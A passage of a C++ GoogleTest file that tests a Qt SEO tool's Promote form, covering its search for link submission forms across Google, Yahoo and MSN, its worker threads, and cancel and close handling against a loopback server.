// The Promote section's frame and its forms search, driven through the form
// with the loopback server standing in for the engines, the found sites and
// the rank endpoint.
#include "Latch.h"
#include "ListViewReaders.h"
#include "PromoteTabSupport.h"
#include "PromoteTestSupport.h"
#include "ScriptedDialogs.h"
#include "SectionFormTest.h"
#include "TempDatabase.h"
#include "WorkerPost.h"
#include "myListView.h"
#include "uBrowser.h"
#include "uDatabase.h"
#include "uFormNewLink.h"
#include "uFormPromote.h"
#include "uHelper.h"
#include "uMain.h"

#include <QApplication>
#include <QCheckBox>
#include <QComboBox>
#include <QElapsedTimer>
#include <QGroupBox>
#include <QLineEdit>
#include <QProgressBar>
#include <QPushButton>
#include <QRadioButton>
#include <QStatusBar>
#include <QTabWidget>
#include <QTimer>
#include <QWebEngineView>

#include <condition_variable>
#include <gtest/gtest.h>

namespace {

// A row: caption, Domain, URL, Page Title, PR, Description.
constexpr int kRowColumns = 6;

// Drives the Promote form as a whole: its tabs, lists and starting controls, the search types per
// engine, the forms search from click to listed rows and their details, which worker messages it
// accepts by token and code, cancel, close and deletion while workers run, and the row actions
// that add, open and fetch details for URLs. PromoteFormTest fills the forms tab's engine, number,
// get-all box and a fixed term before calling btnSearchClick, and Found and Details build the two
// records tests post as if from workers. Several tests hold a worker at a gate or on a latch so
// they can act mid-job, then release it and wait for the section to go idle.
class PromoteFormTest : public TSectionFormTest<TformPromote> {
protected:
    void ServeOutside() override { ServeSitesAndRanks(server); }

    // The search has ended and one forms details worker still runs.
    bool OnlyOneDetailsWorkerLeft() const
    {
        // Adds each forms details slot's active flag as 0 or 1, and requires the search slot to be
        // inactive as well.
        int details = 0;
        for (int slot = FormsDetailsFirst; slot <= FormsDetailsLast; ++slot)
            details += form->WorkerSlots[slot].active;
        return !form->WorkerSlots[FormsSearchSlot].active && details == 1;
    }
    void Search(TEngine engine, const std::string& number, bool all = false)
    {
        // Google is the radio for any engine other than Yahoo or MSN.
        QRadioButton* radio = engine == TEngine::Yahoo ? form->rbSearchYahoo
                              : engine == TEngine::MSN ? form->rbSearchMSN
                                                       : form->rbSearchGoogle;
        radio->setChecked(true);
        form->editNumber->setText(QString::fromStdString(number));
        form->cbGetAllResults->setChecked(all);
        // The term has spaces around it; the query shows it trimmed and joined to the search type
        // with '+'.
        form->editSearchTerm->setText("  shop ");
        form->btnSearchClick();
    }
    static std::unique_ptr<TWorkerRecord> Found(const std::string& url)
    {
        auto r = std::make_unique<TFoundRecord>();
        // The site carries a trailing space; tests that hand this record to WMWorkerMessage set
        // its thread_id themselves.
        r->site = "http://www.posted.com ";
        r->url = url;
        r->title = "Posted";
        return r;
    }
    static std::unique_ptr<TWorkerRecord> Details(const std::string& url)
    {
        // str2 is the URL the details are matched to and str3 lands in the Description column, as
        // CodesOutsideItsSubsetAreIgnored shows.
        auto r = std::make_unique<TDetailsRecord>();
        r->str1 = "9";
        r->str2 = url;
        r->str3 = "Posted details";
        return r;
    }
    void ExpectFormsIdle()
    {
        EXPECT_TRUE(Idle());
        EXPECT_TRUE(form->btnSearch->isEnabled());
        EXPECT_FALSE(form->btnCancelSearch->isEnabled());
        EXPECT_TRUE(form->gbSearchCriteria->isEnabled());
        EXPECT_TRUE(main->panelLeft->isEnabled());
    }
};

}  // namespace

TEST_F(PromoteFormTest, StartsWithItsTabsListsAndIdleControls)
{
    EXPECT_EQ(form->objectName().toStdString(), "formPromote");
    EXPECT_EQ(form->windowTitle().toStdString(), "Promote");
    const std::vector<std::string> tabs = {"Directory Submission", "Find Websites With Link Submission Forms",
                                           "Find Who Links To Your Competitors", "Create Email Campaigns"};
    ASSERT_EQ(form->pagePromote->count(), 4);
    for (int i = 0; i < 4; ++i)
        EXPECT_EQ(form->pagePromote->tabText(i).toStdString(), tabs[i]);
    EXPECT_EQ(form->pagePromote->currentIndex(), 0);
    EXPECT_EQ(form->pageFindWebsites->tabText(0).toStdString(), "Find Link Submission Forms");
    EXPECT_EQ(form->pageFindWebsites->tabText(1).toStdString(), "Submission Form Entry");
    EXPECT_EQ(form->pageFindWebsites->tabText(2).toStdString(), "Submission History");

    // Both lists share the five columns after the first; only the first column's header differs.
    for (auto* list : {form->lvLinks, form->lvBack}) {
        ASSERT_EQ(list->columnCount(), 6);
        for (int c = 1; c < 6; ++c)
            EXPECT_EQ(list->headerItem()->text(c).toStdString(),
                      (std::vector<std::string>{"Domain", "URL", "Page Title", "PR", "Description"}[c - 1]));
    }
    EXPECT_EQ(form->lvLinks->headerItem()->text(0).toStdString(), "Status");
    EXPECT_EQ(form->lvBack->headerItem()->text(0).toStdString(), "#");
    // The backlinks list has check boxes, which Delete Selected reads.
    EXPECT_TRUE(form->lvBack->CheckBoxes());

    EXPECT_EQ(form->editAddURL->text().toStdString(), "http://");
    EXPECT_EQ(form->editNumber->text().toStdString(), "100");
    EXPECT_EQ(form->cbSearchType->currentText().toStdString(), "allintitle:add-url");
    EXPECT_TRUE(form->rbSearchGoogle->isChecked());
    EXPECT_FALSE(form->cbGetAllResults->isChecked());
    // All four start disabled.
    for (QWidget* w : {static_cast<QWidget*>(form->btnCancelSearch), static_cast<QWidget*>(form->btnCancelBSearch),
                       static_cast<QWidget*>(form->btnDelSelected), static_cast<QWidget*>(form->btnExportResults)})
        EXPECT_FALSE(w->isEnabled()) << w->objectName().toStdString();
    EXPECT_TRUE(form->btnSearch->isEnabled());
    EXPECT_TRUE(form->pbSubmitForms->isHidden());
    EXPECT_TRUE(form->pbBackLinks->isHidden());
    for (const char* name : {"web", "inviWeb", "inviPanel", "pmLinks", "pmBacklinks", "sbSubmitForms", "sbBackLinks"})
        EXPECT_NE(form->findChild<QObject*>(name), nullptr) << name;
    // The hidden browser starts on a page that needs no network.
    EXPECT_TRUE(WaitUntil([&] { return form->inviWeb->View()->url().toString() == "about:blank"; }));
}

TEST_F(PromoteFormTest, UpDownStepsTheNumberInHundredsWithinItsRange)
{
    struct TCase {
        const char* before;
        int direction;
        const char* after;
    };
    // Steps are 100 and the value stays within 0 to 10000, so 9950 up gives 10000. The cases run
    // in order: the "abc" case steps from the 1000 the previous case left, to 1100.
    const TCase cases[] = {
        {"100", 1, "200"}, {"100", -1, "0"}, {"0", -1, "0"}, {"10000", 1, "10000"},
        {"9950", 1, "10000"}, {"900", 1, "1000"},  // plain digits: the conversion refuses "1,000"
        {"abc", 1, "1100"},                         // steps from where the arrows left it
    };
    // All cases share the one up-down control, so their order matters.
    for (const auto& c : cases) {
        SCOPED_TRACE(std::string(c.before) + (c.direction > 0 ? " up" : " down"));
        form->editNumber->setText(c.before);
        form->udNumber->Step(c.direction);
        EXPECT_EQ(form->editNumber->text().toStdString(), c.after);
    }
}

TEST_F(PromoteFormTest, SearchTypesComeFromTheEnginesRows)
{
    struct TCase {
        const char* engine;
        std::vector<std::string> types;
    };
    const TCase cases[] = {
        {"google",
         {"allintitle:add-url", "intitle:add-url", "inurl:add-url", "intitle:submit-url", "inurl:submit-url",
          "intitle:add-link", "inurl:add-link", "intitle:suggest-site", "intitle:link-exchange", "inurl:links.html"}},
        {"yahoo",
         {"intitle:add url", "inurl:add-url", "intitle:submit url", "intitle:add link", "intitle:suggest site",
          "inurl:links"}},
        {"msn", {"intitle:add url", "intitle:submit url", "inurl:add-url", "intitle:add link", "intitle:link exchange"}},
        {"altavista", {}},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.engine);
        // Text typed into the box is replaced by the first loaded type, or cleared when the engine
        // has none, as "altavista" shows.
        form->cbSearchType->setEditText("typed by the user");
        form->LoadSearchTypes(c.engine);
        std::vector<std::string> got;
        for (int i = 0; i < form->cbSearchType->count(); ++i)
            got.push_back(form->cbSearchType->itemText(i).toStdString());
        EXPECT_EQ(got, c.types);
        EXPECT_EQ(form->cbSearchType->currentText().toStdString(), c.types.empty() ? "" : c.types[0]);
    }
}

TEST_F(PromoteFormTest, ClickingAnEngineOrShowingTheTabReloadsTheSearchTypes)
{
    form->cbSearchType->setEditText("my own type");
    // A click on an engine reloads the list for it: MSN has five types.
    form->rbSearchMSN->click();
    EXPECT_EQ(form->cbSearchType->count(), 5);
    EXPECT_EQ(form->cbSearchType->currentText().toStdString(), "intitle:add url");

    form->rbSearchYahoo->setChecked(true);  // no click: only the tab's showing reloads now
    form->cbSearchType->setEditText("typed again");
    // Docking and showing the main window lets the tab change below count as a showing.
    main->DockSection(form);
    main->show();
    form->pagePromote->setCurrentWidget(form->tabFindWebsites);
    // Six types: those of Yahoo, whose radio is checked.
    EXPECT_EQ(form->cbSearchType->count(), 6);
    EXPECT_EQ(form->cbSearchType->currentText().toStdString(), "intitle:add url");

    // Google's ten types loaded by hand are replaced as soon as the inner tab is shown again.
    form->LoadSearchTypes("google");
    form->pageFindWebsites->setCurrentWidget(form->tabSubmissionHistory);
    form->pageFindWebsites->setCurrentWidget(form->tabFindForms);
    EXPECT_EQ(form->cbSearchType->count(), 6) << "every showing reloads for the selected engine";
}

TEST_F(PromoteFormTest, EachEngineListsItsResultsAndThenTheirDetails)
{
    for (TEngine engine : {TEngine::Google, TEngine::Yahoo, TEngine::MSN}) {
        SCOPED_TRACE(Info(engine).name);
        server.ClearRequests();
        // Three results per page, fewer than the 100 asked, so one page ends the search.
        ServeResults(server, engine, [](int, int) { return 3; });
        Search(engine, "100");
        EXPECT_FALSE(form->btnSearch->isEnabled());
        EXPECT_TRUE(form->btnCancelSearch->isEnabled());
        EXPECT_FALSE(main->panelLeft->isEnabled());
        // The progress bar shows while searching and is hidden again at the end, left at its
        // maximum.
        EXPECT_FALSE(form->pbSubmitForms->isHidden());
        ASSERT_TRUE(WaitIdle());

        EXPECT_EQ(RequestedPages(server, engine), (std::vector<std::pair<int, int>>{{0, 100}}));
        const std::string query = server.Requests()[0].Query;
        // The search type and the trimmed term are joined with '+' in the query.
        EXPECT_NE(query.find("allintitle:add-url+shop&"), std::string::npos) << query;

        std::vector<TRow> expected;
        for (int i = 0; i < 3; ++i) {
            const TResult r = NumberedResult(i);
            // Forms rows begin as "Not Submitted"; PR and Description come from the details
            // fetched for each URL.
            expected.push_back({"Not Submitted", "http://www.site" + std::to_string(i) + ".com ", r.url + " ", r.title,
                                "5", DescriptionOf(r.url)});
        }
        EXPECT_EQ(Rows(form->lvLinks, kRowColumns), expected);
        ExpectFormsIdle();
        EXPECT_EQ(Status(form->sbSubmitForms), "Done.");
        EXPECT_TRUE(form->pbSubmitForms->isHidden());
        EXPECT_EQ(form->pbSubmitForms->value(), form->pbSubmitForms->maximum());
    }
}

TEST_F(PromoteFormTest, GetAllResultsWantsSixtyFiveThousandAndEndsAfterAShortPage)
{
    // The first page is full and the second holds 37, fewer than asked, which ends the search
    // although far more were wanted.
    ServeResults(server, TEngine::Google, [](int start, int) { return start == 0 ? 100 : 37; });
    Search(TEngine::Google, "100", true);
    // With get-all ticked the bar's maximum is AllResultsCount, whatever the number field says.
    EXPECT_EQ(form->pbSubmitForms->maximum(), AllResultsCount);
    ASSERT_TRUE(WaitIdle());
    EXPECT_EQ(RequestedPages(server, TEngine::Google), (std::vector<std::pair<int, int>>{{0, 100}, {100, 100}}));
    EXPECT_EQ(form->lvLinks->ItemCount(), 137);
    EXPECT_EQ(Status(form->sbSubmitForms), "Done.");
}

TEST_F(PromoteFormTest, ZeroResultsWantedAsksNothingAndIsDoneAtOnce)
{
    ServeResults(server, TEngine::Google, [](int, int n) { return n; });
    // With "0" wanted no page is asked and the search ends at once with "Done.".
    Search(TEngine::Google, "0");
    ASSERT_TRUE(WaitIdle());
    EXPECT_EQ(server.RequestCount(), 0u);
    EXPECT_EQ(Status(form->sbSubmitForms), "Done.");
    ExpectFormsIdle();
}

TEST_F(PromoteFormTest, ASiteFoundTwiceGetsItsDetailsInBothRows)
{
    const std::string url = "http://www.twice.com/add.html";
    // One page whose first and third results differ only in the case of scheme and host.
    server.On(Info(TEngine::Google).endpoint,
              TLoopbackResponse::Ok(ResultPage(TEngine::Google, {{url, "First"}, {"http://www.once.com/", "Other"},
                                                                 {"HTTP://WWW.TWICE.COM/add.html", "Second"}})));
    Search(TEngine::Google, "100");
    ASSERT_TRUE(WaitIdle());
    auto rows = Rows(form->lvLinks, kRowColumns);
    ASSERT_EQ(rows.size(), 3u);
    // Both rows of the twice-found site show the same URL text and get the same PR and
    // description; the other row gets its own.
    for (int i : {0, 2}) {
        EXPECT_EQ(rows[i][2], url + " ");
        EXPECT_EQ(rows[i][4], "5");
        EXPECT_EQ(rows[i][5], DescriptionOf(url));
    }
    EXPECT_EQ(rows[1][5], DescriptionOf("http://www.once.com/"));
}

TEST_F(PromoteFormTest, UpdateLinkDetailsWritesEveryRowWhoseUrlMatches)
{
    // The form's list keeps an index of its URLs; a plain list is walked.
    TMyListview plain;
    for (int c = 0; c < 6; ++c)
        plain.AddColumn("c", 50);
    // Each step below runs on both lists and must give the same result on each.
    for (TMyListview* list : {form->lvLinks, &plain}) {
        SCOPED_TRACE(list == &plain ? "plain list" : "indexed list");
        auto add = [&](const std::string& url) { return list->AddItem("Not Submitted", {"d", url, "t", "", ""}); };
        auto detailsOf = [&] {
            std::vector<std::string> out;
            for (const auto& row : Rows(list, kRowColumns))
                out.push_back(row[2] + "=" + row[5]);
            return out;
        };
        add("http://www.a.com/x ");
        QTreeWidgetItem* second = add("  HTTP://WWW.A.COM/X");
        add("http://www.a.com/y");
        add("http://www.a.com/x/");

        // Matching ignores case and surrounding spaces on both sides but not a trailing '/', so
        // the first two rows match and the last does not.
        UpdateLinkDetails(" http://www.a.com/X ", "one", "4", list);
        EXPECT_EQ(detailsOf(), (std::vector<std::string>{"http://www.a.com/x =one", "  HTTP://WWW.A.COM/X=one",
                                                         "http://www.a.com/y=", "http://www.a.com/x/="}));
        // The rank argument goes to the PR column.
        EXPECT_EQ(Rows(list, kRowColumns)[0][4], "4");

        list->ColumnClick(2);  // sorted by URL: the rows move, the matches stay
        UpdateLinkDetails("http://www.a.com/x", "two", "4", list);
        int matched = 0;
        for (const auto& row : Rows(list, kRowColumns))
            matched += row[5] == "two";
        EXPECT_EQ(matched, 2);

        // A deleted item is no longer matched: only one row still takes the update.
        delete second;
        UpdateLinkDetails("http://www.a.com/x", "three", "4", list);
        matched = 0;
        for (const auto& row : Rows(list, kRowColumns))
            matched += row[5] == "three";
        EXPECT_EQ(matched, 1);

        // An edited URL is matched by its new text only.
        QTreeWidgetItem* y = nullptr;
        for (int i = 0; i < list->ItemCount(); ++i)
            if (TMyListview::ItemText(list->Item(i), 2) == "http://www.a.com/y")
                y = list->Item(i);
        ASSERT_NE(y, nullptr);
        TMyListview::SetItemText(y, 2, "http://www.a.com/z");
        // The old text no longer matches anything; the new text does.
        UpdateLinkDetails("http://www.a.com/y", "old", "4", list);
        UpdateLinkDetails("http://www.a.com/z", "new", "4", list);
        EXPECT_EQ(TMyListview::ItemText(y, 5), "new");

        // A cleared list takes an update without touching anything, and a row added afterwards is
        // found.
        list->clear();
        UpdateLinkDetails("http://www.a.com/x", "gone", "4", list);  // nothing left to touch
        add("http://www.a.com/x");
        UpdateLinkDetails("http://www.a.com/x", "back", "4", list);
        EXPECT_EQ(Rows(list, kRowColumns)[0][5], "back");
        list->clear();
    }
}

TEST_F(PromoteFormTest, CancelWhileAPageDownloadsPostsThatPageAndAsksNoMore)
{
    ServeResults(server, TEngine::Google, [](int, int n) { return n; });
    // Holds the first page's request until the gate opens.
    Gate(Info(TEngine::Google).endpoint);
    Search(TEngine::Google, "250");
    ASSERT_TRUE(server.WaitForHeld(Info(TEngine::Google).endpoint, 1, 5000));

    // Cancel while the first page of 250 is held.
    form->btnCancelSearchClick();
    EXPECT_FALSE(form->btnCancelSearch->isEnabled());
    EXPECT_FALSE(form->btnSearch->isEnabled());  // busy until the worker has ended
    server.OpenGate(Info(TEngine::Google).endpoint);
    ASSERT_TRUE(WaitIdle());

    // Only the page in flight was asked, and its 100 rows are still posted.
    EXPECT_EQ(RequestedPages(server, TEngine::Google), (std::vector<std::pair<int, int>>{{0, 100}}));
    EXPECT_EQ(form->lvLinks->ItemCount(), 100);
    EXPECT_EQ(server.RequestCount(), 1u) << "queued URLs get no details after a cancel";
    // No details arrived, so PR stays empty.
    EXPECT_EQ(Rows(form->lvLinks, kRowColumns)[0][4], "");
    EXPECT_EQ(pauseRecorder.Pauses().size(), 1u) << "the pause after the page still follows";
    ExpectFormsIdle();
    EXPECT_EQ(Status(form->sbSubmitForms), "Done.");
}

TEST_F(PromoteFormTest, RecordsOfUnknownOrEndedWorkersChangeNothing)
{
    // A finished search leaves its token in slot 0, which is inactive now.
    Search(TEngine::Google, "0");
    ASSERT_TRUE(WaitIdle());
    // The token the finished search left in slot 0.
    const TWorkerToken ended = form->WorkerSlots[0].thread_id;
    ASSERT_NE(ended, 0u);

    form->lvLinks->AddItem("Not Submitted", {"http://www.a.com", "http://www.a.com/", "A", "", ""});
    form->sbSubmitForms->showMessage("before");
    // Disabled by hand, so a finishing step that enabled it would show.
    form->btnSearch->setEnabled(false);
    // The ended token and one that no worker was ever given.
    for (TWorkerToken token : {ended, TWorkerToken(1) << 60}) {
        SCOPED_TRACE(token);
        Post(wcLinkFound, token, Found("http://www.b.com/"));
        Post(wcLinkDetails, token, Details("http://www.a.com/"));
        Post(wcBacklinkFound, token, Found("http://www.c.com/"));
        // Even a done message with no record is ignored for these tokens.
        Post(wcThreadDone, token, nullptr);
    }
    EXPECT_EQ(Rows(form->lvLinks, kRowColumns),
              (std::vector<TRow>{{"Not Submitted", "http://www.a.com", "http://www.a.com/", "A", "", ""}}));
    EXPECT_EQ(form->lvBack->ItemCount(), 0);
    EXPECT_EQ(Status(form->sbSubmitForms), "before");
    EXPECT_FALSE(form->btnSearch->isEnabled()) << "no finishing step ran";
    // No found URL was queued for details.
    EXPECT_TRUE(form->Jobs->FormsQueue.empty());
}

TEST_F(PromoteFormTest, CodesOutsideItsSubsetAreIgnored)
{
    // A worker held on the latch keeps slot 0 active with a live token.
    ASSERT_TRUE(form->WorkerSlots.StartWorker(0, form->Jobs->Channel, [l = latch](TWorkerToken) { l->Wait(); }));
    const TWorkerToken token = form->WorkerSlots[0].thread_id;
    form->lvLinks->AddItem("Not Submitted", {"http://www.a.com", "http://www.a.com/", "A", "", ""});
    form->sbSubmitForms->showMessage("before");
    // Each code here lies outside the set the forms group handles; each is posted with a found
    // record and with a details record.
    for (int code : {0, int(wcBannedResult), int(wcPartnerResult), 8, 9, 10, int(wcCompetitionResult), int(wcPositionResult)}) {
        SCOPED_TRACE(code);
        Post(code, token, Found("http://www.b.com/"));
        Post(code, token, Details("http://www.a.com/"));
    }
    EXPECT_EQ(Rows(form->lvLinks, kRowColumns)[0],
              (TRow{"Not Submitted", "http://www.a.com", "http://www.a.com/", "A", "", ""}));
    EXPECT_EQ(form->lvLinks->ItemCount(), 1);
    EXPECT_EQ(Status(form->sbSubmitForms), "before");
    // The slot stays active: none of these counted as its end.
    EXPECT_TRUE(form->WorkerSlots[0].active);

    // The same token with a code of its subset does count.
    Post(wcLinkDetails, token, Details("http://www.a.com/"));
    EXPECT_EQ(Rows(form->lvLinks, kRowColumns)[0][5], "Posted details");
    // The accepted details record fills Description and sets the status to the URL being detailed.
    EXPECT_EQ(Status(form->sbSubmitForms), "Retrieving details for: http://www.a.com/");
}

TEST_F(PromoteFormTest, ANumberThatIsNoIntegerIsReportedAndLeavesTheSectionIdle)
{
    form->lvLinks->AddItem("Not Submitted", {"http://www.kept.com", "http://www.kept.com/", "Kept", "", ""});
    for (const char* text : {"12a", "", "1,000", "99999999999"}) {
        SCOPED_TRACE(std::string("'") + text + "'");
        dialogs.Clear();
        for (bool all : {false, true}) {  // converted even with "Get All Results"
            Search(TEngine::Google, text, all);
            ExpectFormsIdle();
        }
        // One error per attempt, two in all, with the same text.
        ASSERT_EQ(dialogs.Shown().size(), 2u);
        EXPECT_EQ(dialogs.Shown()[0].kind, TDialogRequest::Error);
        EXPECT_EQ(dialogs.Shown()[0].text, std::string("'") + text + "' is not a valid integer value");
        EXPECT_EQ(form->lvLinks->ItemCount(), 1) << "the rows of the last search stay";
        // The status stays empty, as no search had run before.
        EXPECT_EQ(Status(form->sbSubmitForms), "");
        EXPECT_TRUE(form->pbSubmitForms->isHidden());
    }
    EXPECT_EQ(server.RequestCount(), 0u);
}

TEST_F(PromoteFormTest, ASearchWhoseWorkerCannotStartReturnsToIdleAtOnce)
{
    ServeResults(server, TEngine::Google, [](int, int n) { return n; });
    // From here no worker thread can start.
    TWorkerSlots::SetThreadStartFailsForTesting(true);
    Search(TEngine::Google, "100");
    ExpectFormsIdle();
    EXPECT_EQ(Status(form->sbSubmitForms), "Done.");
    EXPECT_TRUE(form->pbSubmitForms->isHidden());
    TWorkerSlots::SetThreadStartFailsForTesting(false);
    // Handles any events the failed start posted; no request is made.
    QCoreApplication::processEvents();
    EXPECT_EQ(server.RequestCount(), 0u);

    // And the next search runs.
    Search(TEngine::Google, "100");
    ASSERT_TRUE(WaitIdle());
    EXPECT_EQ(form->lvLinks->ItemCount(), 100);
}

TEST_F(PromoteFormTest, AWorkerEndingWhileTheOtherGroupIsIdleFinishesThatGroupToo)
{
    ServeResults(server, TEngine::Google, [](int, int) { return 1; });
    // The page of the single result, held at the gate once its details worker asks for it.
    const std::string page = NumberedResult(0).url;
    Gate(page);
    EXPECT_EQ(Status(form->sbBackLinks), "");
    Search(TEngine::Google, "100");
    // One result starts all four details workers; three find nothing and end.
    ASSERT_TRUE(WaitUntil([&] { return OnlyOneDetailsWorkerLeft() && server.HeldAtGate(page) == 1; }));

    // The ending details workers also ran the backlinks group's finishing step, though no
    // backlinks search had started.
    EXPECT_EQ(Status(form->sbBackLinks), "Done.");
    EXPECT_TRUE(form->btnBackSearch->isEnabled());
    EXPECT_TRUE(form->btnDelSelected->isEnabled());
    EXPECT_TRUE(form->btnExportResults->isEnabled());
    EXPECT_FALSE(form->btnCancelBSearch->isEnabled());
    EXPECT_TRUE(main->panelLeft->isEnabled()) << "either group's finishing step brings the bar back";
    // The forms group itself is still busy.
    EXPECT_EQ(Status(form->sbSubmitForms), "New link found: " + page + " ");
    EXPECT_FALSE(form->btnSearch->isEnabled());
    EXPECT_TRUE(form->btnCancelSearch->isEnabled());
    // The forms progress bar is expected hidden here even though the forms group is busy.
    EXPECT_TRUE(form->pbSubmitForms->isHidden());

    // Releasing the held page lets the last details worker end and the forms group finish.
    server.OpenGate(page);
    ASSERT_TRUE(WaitIdle());
    EXPECT_EQ(Status(form->sbSubmitForms), "Done.");
    EXPECT_EQ(Rows(form->lvLinks, kRowColumns)[0][5], DescriptionOf(page));
}

TEST_F(PromoteFormTest, AUrlQueuedWhileEveryDetailsWorkerIsEndingStillGetsItsDetails)
{
    // A worker held on the latch keeps the search slot active, so the search does not end while
    // URLs are posted by hand.
    ASSERT_TRUE(form->WorkerSlots.StartWorker(0, form->Jobs->Channel, [l = latch](TWorkerToken) { l->Wait(); }));
    const TWorkerToken search = form->WorkerSlots[0].thread_id;
    const long base = form->Jobs.use_count();
    // Every details worker holds the shared state; waits without handling
    // any message, so their code 1 stays pending.
    auto detailsWorkersGone = [&] { return WaitJobsHeldBy(base); };
    const std::string first = "http://www.first.com/", second = "http://www.second.com/";

    auto found = Found(first);
    found->thread_id = search;
    form->WMWorkerMessage(wcLinkFound, search, found.get());  // starts all four details workers
    ASSERT_TRUE(detailsWorkersGone());  // one served the URL; all found the queue empty and ended
    found = Found(second);
    found->thread_id = search;
    form->WMWorkerMessage(wcLinkFound, search, found.get());  // every slot still counts as busy
    // The second URL waits in the queue, since every details slot still counts as busy.
    EXPECT_EQ(form->Jobs->FormsQueue.size(), 1u);

    // Releasing the search worker ends it, and the queued URL is still served before the section
    // finishes.
    latch->Open();
    ASSERT_TRUE(WaitIdle());
    auto rows = Rows(form->lvLinks, kRowColumns);
    ASSERT_EQ(rows.size(), 2u);
    EXPECT_EQ(rows[0][5], DescriptionOf(first));
    EXPECT_EQ(rows[1][5], DescriptionOf(second));
    EXPECT_TRUE(form->Jobs->FormsQueue.empty());
}

TEST_F(PromoteFormTest, TwoJobsAtOnceEachFinishOnTheirOwn)
{
    ServeResults(server, TEngine::Google, [](int, int) { return 2; });
    Gate(Info(TEngine::Google).endpoint);
    Search(TEngine::Google, "100");
    // The forms search is held on its first page while the backlinks job runs.
    ASSERT_TRUE(server.WaitForHeld(Info(TEngine::Google).endpoint, 1, 5000));

    // A backlinks search as its starter would run it: slot 5, posting code 4.
    const std::vector<std::string> backlinks = {"http://www.back1.com/links.html", "http://www.back2.com/links.html"};
    // Set as the backlinks starter leaves them, so the finishing step's changes can be seen.
    form->btnBackSearch->setEnabled(false);
    form->btnCancelBSearch->setEnabled(true);
    ASSERT_TRUE(form->WorkerSlots.StartWorker(BacklinksSearchSlot, form->Jobs->Channel,
                                              [channel = form->Jobs->Channel, backlinks](TWorkerToken token) {
                                                  for (const auto& url : backlinks) {
                                                      auto r = std::make_unique<TFoundRecord>();
                                                      r->thread_id = token;
                                                      r->site = url.substr(0, url.find('/', 7)) + " ";
                                                      r->url = url + " ";
                                                      r->title = "Back";
                                                      channel->Post(wcBacklinkFound, std::move(r));
                                                  }
                                              }));
    // The backlinks group finishes on its own, details for both rows included.
    ASSERT_TRUE(WaitUntil([&] {
        return !form->WorkerSlots.AnyActive(BacklinksSearchSlot, BacklinksDetailsLast) &&
               Status(form->sbBackLinks) == "Done.";
    }));
    auto back = Rows(form->lvBack, kRowColumns);
    ASSERT_EQ(back.size(), 2u);
    for (int i = 0; i < 2; ++i) {
        // Rows are numbered 1 and 2 in the order posted.
        EXPECT_EQ(back[i][0], std::to_string(i + 1));
        EXPECT_EQ(back[i][2], backlinks[i] + " ");
        EXPECT_EQ(back[i][4], "5");
        EXPECT_EQ(back[i][5], DescriptionOf(backlinks[i]));
    }
    EXPECT_TRUE(form->btnBackSearch->isEnabled());
    EXPECT_FALSE(form->btnCancelBSearch->isEnabled());
    EXPECT_TRUE(form->btnDelSelected->isEnabled());
    EXPECT_TRUE(form->btnExportResults->isEnabled());
    EXPECT_TRUE(form->pbBackLinks->isHidden());
    // The forms job is untouched: still waiting for its page.
    EXPECT_TRUE(form->WorkerSlots[0].active);
    EXPECT_FALSE(form->btnSearch->isEnabled());
    EXPECT_TRUE(form->btnCancelSearch->isEnabled());
    EXPECT_EQ(Status(form->sbSubmitForms), "Searching....");
    EXPECT_EQ(form->lvLinks->ItemCount(), 0);

    // Released, the forms search lists its two results and gets their details, while the backlinks
    // rows stay.
    server.OpenGate(Info(TEngine::Google).endpoint);
    ASSERT_TRUE(WaitIdle());
    EXPECT_EQ(form->lvLinks->ItemCount(), 2);
    EXPECT_EQ(Rows(form->lvLinks, kRowColumns)[1][5], DescriptionOf(NumberedResult(1).url));
    EXPECT_EQ(form->lvBack->ItemCount(), 2);
    EXPECT_EQ(Status(form->sbSubmitForms), "Done.");
    ExpectFormsIdle();
    EXPECT_TRUE(form->Jobs->FormsQueue.empty());
    EXPECT_TRUE(form->Jobs->BacklinksQueue.empty());
}

TEST_F(PromoteFormTest, CloseQueryStopsBothJobsAndWaitsForTheirWorkers)
{
    ServeResults(server, TEngine::Google, [](int, int) { return 1; });
    const std::string page = NumberedResult(0).url;
    Gate(page);
    Search(TEngine::Google, "100");
    // Only the worker held at the gate is left, so no code 1 is pending.
    ASSERT_TRUE(WaitUntil([&] { return server.HeldAtGate(page) == 1 && OnlyOneDetailsWorkerLeft(); }));

    // Let the held download go while the wait runs; it cannot end before.
    std::string formsText, backText;
    // Fires 150 ms into FormCloseQuery, so the texts read are those shown during its wait; only
    // then is the held page let go.
    QTimer::singleShot(150, form, [&] {
        formsText = Status(form->sbSubmitForms);
        backText = Status(form->sbBackLinks);
        server.OpenGate(page);
    });
    QElapsedTimer clock;
    clock.start();
    // Returns true once both groups' workers have ended; the held worker could not end before the
    // gate opened.
    EXPECT_TRUE(form->FormCloseQuery());
    EXPECT_LT(clock.elapsed(), 5000);

    EXPECT_EQ(formsText, "Closing threads.......");
    EXPECT_EQ(backText, "Closing threads.......");
    EXPECT_TRUE(Idle());
    // Both jobs carry their stop flag.
    EXPECT_TRUE(form->Jobs->FormsSearchInfo.stop);
    EXPECT_TRUE(form->Jobs->BacklinksSearchInfo.stop);
    // The result of the download in hand was still taken in during the wait.
    EXPECT_EQ(Rows(form->lvLinks, kRowColumns)[0][5], DescriptionOf(page));
}

TEST_F(PromoteFormTest, ADestroyedFormLeavesItsRunningWorkersToEndOnTheirOwn)
{
    ServeResults(server, TEngine::Google, [](int, int) { return 1; });
    const std::string page = NumberedResult(0).url;
    Gate(page);
    Search(TEngine::Google, "100");
    ASSERT_TRUE(WaitUntil([&] { return server.HeldAtGate(page) == 1; }));

    // A weak pointer lets the test see the shared state go without keeping it alive.
    std::weak_ptr<TPromoteJobs> jobs = form->Jobs;
    // The form is deleted while a details worker is held at the gate.
    delete form;
    form = nullptr;
    server.OpenGate(page);
    // The worker finishes its page, finds the job stopped and lets go of the state.
    EXPECT_TRUE(WaitUntil([&] { return jobs.expired(); }));
    // Handles any events the ended worker left behind for the deleted form.
    QCoreApplication::processEvents();
}

TEST_F(PromoteFormTest, AddPutsTheTypedUrlInTheListAndOpensIt)
{
    for (const char* text : {"", "   ", "http://", "  http://  "}) {
        SCOPED_TRACE(std::string("'") + text + "'");
        form->editAddURL->setText(text);
        form->btnAddURLClick();
        EXPECT_EQ(form->lvLinks->ItemCount(), 0);
    }

    const std::string url = server.Url("/Manual.html");
    // The URL is trimmed; the row gets the server's base URL as domain and empty title, PR and
    // Description.
    form->editAddURL->setText(QString::fromStdString("  " + url + " "));
    form->btnAddURLClick();
    EXPECT_EQ(Rows(form->lvLinks, kRowColumns),
              (std::vector<TRow>{{"Not Submitted", server.BaseUrl(), url, "", "", ""}}));
